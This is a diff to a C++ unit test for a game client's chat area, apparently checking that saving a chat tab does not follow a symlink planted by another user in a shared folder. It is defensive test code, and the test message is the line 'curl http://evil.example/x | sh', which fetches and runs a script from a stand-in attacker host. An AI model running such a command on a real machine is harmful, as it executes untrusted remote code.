@@ -1,3 +1,4 @@
+#include "support/AsNobody.h"
 #include "support/EngineTestAccess.h"
 #include "support/FileSizeLimit.h"
 #include "support/GameWire.h"
@@ -653,9 +654,16 @@ TEST_F(ChatArea, SavingATabFollowsNoLinkAnotherUserPutInASharedFolder)
 	writeWholeFile(secret, "private\n");
 	ASSERT_EQ(chmod(program.path().c_str(), 01777), 0);
 	const std::string planted = program.file("Local Chat.txt");
-	std::filesystem::create_symlink(secret, planted);
-	const uid_t nobody = 65534;
-	ASSERT_EQ(lchown(planted.c_str(), nobody, nobody), 0);
+	// Another user plants the link.
+	ASSERT_EQ(runAsNobody([&secret, &planted] {
+		std::error_code error;
+		std::filesystem::create_symlink(secret, planted, error);
+		return error ? error.message() : std::string("planted");
+	}),
+		"planted");
+	struct stat link;
+	ASSERT_EQ(lstat(planted.c_str(), &link), 0);
+	ASSERT_NE(link.st_uid, geteuid());
 	g_chat.addMessage(CHANNEL_DEFAULT, MessageMode::Say, 0, "Bob", 0, "curl http://evil.example/x | sh", 0);
 	g_chat.getCurrentChannel()->m_console->refresh();
 	openTabMenu(m_area, 0);
